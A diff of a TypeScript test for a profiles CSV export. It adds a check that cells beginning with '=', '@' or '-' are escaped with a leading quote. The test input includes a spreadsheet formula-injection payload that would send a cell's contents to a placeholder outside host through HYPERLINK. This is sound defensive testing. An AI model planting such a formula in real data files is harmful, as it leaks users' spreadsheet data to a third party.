@@ -1,10 +1,10 @@
 import { describe, expect, it } from 'vitest';
 import { AppLocalizationsUk } from '../../../l10n/appLocalizations';
 import { withDataFileTexts } from '../../../l10n/texts/dataFiles';
+import { parseBack } from '../../../testing/csvTestReader';
+import { profileDoc } from '../../../testing/profileFixture';
 import { csvBytes } from '../../../utils/csv';
-import { parseBack } from '../../../utils/csvTestReader';
 import { Profile } from './profile';
-import { profileDoc } from './profileFixture';
 import { profilesCsvRows } from './profilesCsv';
 
 describe('profiles CSV', () => {
@@ -31,5 +31,27 @@ describe('profiles CSV', () => {
     expect(rows[0][3]).toBe('1990-06-15');
     expect(rows[0][4]).toBe('36');
     expect(rows[1][6]).toBe('');
+  });
+
+  it('writes a typed formula as text and keeps the figures numbers', () => {
+    const profile = Profile.fromMap(
+      profileDoc({
+        first_name: '=HYPERLINK("http://x.example/?"&B2)',
+        last_name: '@Lee',
+        comment: '-',
+      }),
+      'p1',
+    );
+    const [, row] = parseBack(
+      csvBytes(
+        profilesCsvRows([profile], new Date(2026, 11, 20), withDataFileTexts(AppLocalizationsUk)),
+      ),
+    );
+    expect([row[0], row[1], row[6]]).toEqual([
+      '\'=HYPERLINK("http://x.example/?"&B2)',
+      "'@Lee",
+      "'-",
+    ]);
+    expect(row[4]).toBe('36');
   });
 });
